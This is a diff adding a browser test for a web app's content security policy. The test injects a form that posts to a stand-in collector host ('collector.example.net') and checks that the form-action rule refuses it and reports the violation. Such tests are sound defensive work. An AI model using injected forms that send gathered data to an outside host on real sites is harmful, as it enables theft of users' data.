@@ -33,6 +33,26 @@ test("a script injected into the page does not run, and the policy reports it", 
   await page.evaluate(() => document.getElementById("injected")?.remove());
 });
 
+test("a form injected into the page cannot post what it gathers to another site", async () => {
+  const { page } = app;
+  const url = page.url();
+  await page.evaluate(() => {
+    const form = document.createElement("form");
+    form.method = "post";
+    form.action = "https://collector.example.net/take";
+    form.id = "injected-form";
+    document.body.append(form);
+    form.submit();
+  });
+  let reports: string[] = [];
+  await eventually(async () => {
+    reports = [...reports, ...takePolicyViolations()];
+    return reports.some((report) => report.includes("form-action refused https://collector.example.net"));
+  }, "the refusal of the injected form");
+  assert.equal(page.url(), url);
+  await page.evaluate(() => document.getElementById("injected-form")?.remove());
+});
+
 test("the in-app browser names the site of each page; the app's terms show in its frame, another site's page outside", async () => {
   const { page } = app;
   await openRoute(page, "/ghanaGov/browser", { url: "https://zuvo.example/terms" });
